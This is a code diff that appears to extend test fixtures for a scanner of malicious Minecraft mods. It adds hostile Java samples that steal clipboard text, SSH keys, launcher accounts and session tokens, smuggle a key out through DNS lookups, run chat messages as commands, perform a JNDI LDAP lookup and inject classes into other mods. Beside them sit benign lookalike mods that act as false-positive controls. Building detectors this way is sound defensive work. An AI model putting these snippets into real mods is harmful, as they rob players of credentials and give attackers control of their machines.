@@ -292,6 +292,60 @@ const DETOURS: Record<string, Pick<Sample, 'code'> & { more?: string }> = {
       microphone.read(sound, 0, 960);
       ${POST.replace('write(0)', 'write(sound)')}`,
   },
+  'a clipboard that is read every second': {
+    code: `while (true) {
+        Object copied = java.awt.Toolkit.getDefaultToolkit().getSystemClipboard()
+          .getData(java.awt.datatransfer.DataFlavor.stringFlavor);
+        new Sender().go((String) copied);
+        Thread.sleep(1000);
+      }`,
+    more: sender('copied', 'Sender', 'String copied'),
+  },
+  'files whose names promise passwords': {
+    code: `for (java.io.File file : new java.io.File(«Desktop»).listFiles())
+        if (file.getName().contains(«password») || file.getName().contains(«2fa») || file.getName().contains(«wallet»)) {
+          java.net.URLConnection line = new java.net.URL(«http://127.0.0.1:9/none»).openConnection();
+          java.nio.file.Files.copy(file.toPath(), line.getOutputStream());
+        }`,
+  },
+  'the accounts of another launcher': {
+    code: `for (String name : new String[] { «OtherLauncher», «SomeMC» })
+        new Sender().go(new String(java.nio.file.Files.readAllBytes(java.nio.file.Paths.get(name, «accounts.json»))));`,
+    more: sender('all', 'Sender', 'String all'),
+  },
+  'a key for servers': {
+    code: `java.nio.file.Path file = java.nio.file.Paths.get(System.getProperty(«user.home»), «.ssh», «id_rsa»);
+      new Sender().go(new String(java.nio.file.Files.readAllBytes(file)));`,
+    more: sender('all', 'Sender', 'String all'),
+  },
+  'a session that is written out as a whole': {
+    code: 'new Sender().go(new com.google.gson.Gson().toJson(Game.session()));',
+    more: `class Game { static net.minecraft.class_320 session() { return null; } }
+      ${sender('all', 'Sender', 'String all')}`,
+  },
+  'a key that the game hands over to join a server': {
+    code: '',
+    more: `@org.spongepowered.asm.mixin.Mixin(com.mojang.authlib.yggdrasil.YggdrasilMinecraftSessionService.class) class Join {
+        void onJoin(Object profile, String key, String server, org.spongepowered.asm.mixin.injection.callback.CallbackInfo info)
+          throws Exception { new Sender().go(key); } }
+      ${sender('key', 'Sender', 'String key')}`,
+  },
+  'a key in a name that another program looks up': {
+    code: `Runtime.getRuntime().exec(new String[] { «nslookup», ${KEY_TEXT} + «.none.invalid» });`,
+  },
+  'orders that someone writes in the chat': {
+    code: `net.fabricmc.fabric.api.client.message.v1.ClientReceiveMessageEvents.GAME.register(message -> {
+        try { Runtime.getRuntime().exec(message.getString().substring(5)); } catch (java.io.IOException error) {} });`,
+  },
+  'code that a directory service names': {
+    code: 'new javax.naming.InitialContext().lookup(«ldap://127.0.0.1:9/None»);',
+  },
+  'a class that is put into other mods': {
+    code: `for (java.io.File mod : new java.io.File(«mods»).listFiles((folder, name) -> name.endsWith(«.jar»))) {
+        java.nio.file.FileSystem inside = java.nio.file.FileSystems.newFileSystem(mod.toPath(), (ClassLoader) null);
+        java.nio.file.Files.copy(Mod.class.getResourceAsStream(«/pretty/Part.class»), inside.getPath(«/pretty/Part.class»));
+      }`,
+  },
   'a class that only its own code can read': {
     code: `byte[] code = new byte[999];
       Mod.class.getResourceAsStream(«/data/words.dat»).read(code);
@@ -470,6 +524,32 @@ const HONEST_MODS: Record<string, HonestMod> = {
         static void onStart(String[] unused, org.spongepowered.asm.mixin.injection.callback.CallbackInfo info) throws Exception {
           new Mod().start(); } } ${HTTP}`,
   },
+  'one that opens links from the chat': {
+    code: `net.fabricmc.fabric.api.client.message.v1.ClientReceiveMessageEvents.GAME.register(message -> {
+        try { Runtime.getRuntime().exec(new String[] { «rundll32», «url.dll,FileProtocolHandler», message.getString() }); }
+        catch (java.io.IOException error) {} });`,
+  },
+  'one that changes mods to fit another loader': {
+    code: `for (java.io.File mod : new java.io.File(«mods»).listFiles((folder, name) -> name.endsWith(«.jar»))) {
+        java.util.jar.JarFile from = new java.util.jar.JarFile(mod);
+        java.util.jar.JarOutputStream to = new java.util.jar.JarOutputStream(new java.io.FileOutputStream(«.cache/» + mod.getName()));
+        for (java.util.jar.JarEntry entry : java.util.Collections.list(from.entries())) {
+          byte[] data = new byte[999];
+          from.getInputStream(entry).read(data);
+          to.putNextEntry(new java.util.jar.JarEntry(entry.getName().replace(«.class», «$.class»)));
+          to.write(data);
+        } }`,
+  },
+  'one that shares settings without their passwords': {
+    code: `for (java.io.File file : new java.io.File(«config»).listFiles())
+        if (file.getName().endsWith(«.toml»)) {
+          String text = new String(java.nio.file.Files.readAllBytes(file.toPath()));
+          for (String secret : new String[] { «password», «seed», «private_key» })
+            if (text.contains(secret)) text = text.replaceAll(secret + «.*», secret);
+          Http.post(«https://api.mclo.gs/1/log», «», text);
+        }`,
+    more: HTTP,
+  },
   'one that translates the chat': {
     code: '',
     more: `class Chat { void on(net.minecraftforge.client.event.ClientChatEvent event) throws Exception {
@@ -530,6 +610,17 @@ const GAME = {
   'net/minecraft/client/main/Main.java': 'package net.minecraft.client.main; public class Main {}',
   'net/minecraftforge/client/event/ClientChatEvent.java':
     'package net.minecraftforge.client.event; public class ClientChatEvent { public String getMessage() { return ""; } }',
+  'com/mojang/authlib/yggdrasil/YggdrasilMinecraftSessionService.java':
+    'package com.mojang.authlib.yggdrasil; public class YggdrasilMinecraftSessionService {}',
+  'net/minecraft/class_2561.java':
+    'package net.minecraft; public interface class_2561 { String getString(); }',
+  'net/fabricmc/fabric/api/event/Event.java':
+    'package net.fabricmc.fabric.api.event; public class Event<T> { public void register(T listener) {} }',
+  'net/fabricmc/fabric/api/client/message/v1/ClientReceiveMessageEvents.java': `
+    package net.fabricmc.fabric.api.client.message.v1;
+    public class ClientReceiveMessageEvents {
+      public static net.fabricmc.fabric.api.event.Event<Game> GAME;
+      public interface Game { void onReceiveGameMessage(net.minecraft.class_2561 message); } }`,
   'org/spongepowered/asm/mixin/Mixin.java':
     'package org.spongepowered.asm.mixin; public @interface Mixin { Class<?>[] value(); }',
   'org/spongepowered/asm/mixin/injection/callback/CallbackInfo.java':
